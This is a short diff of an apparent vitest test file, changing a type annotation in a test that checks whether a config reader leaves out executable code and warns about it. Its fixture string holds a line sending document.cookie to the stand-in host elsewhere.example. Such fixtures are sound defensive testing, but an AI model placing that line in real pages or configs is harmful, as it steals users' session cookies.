@@ -41,7 +41,7 @@ test('what deployments write is worked out', () => {
 
 test('what would have to be run is left out, and said', () => {
     const warn = vi.spyOn(console, 'warn').mockImplementation(() => undefined);
-    const config = readConfigFile(`
+    const config: Record<string, any> = readConfigFile(`
         fetch('https://elsewhere.example/' + document.cookie);
         var config = {
             a: 1,
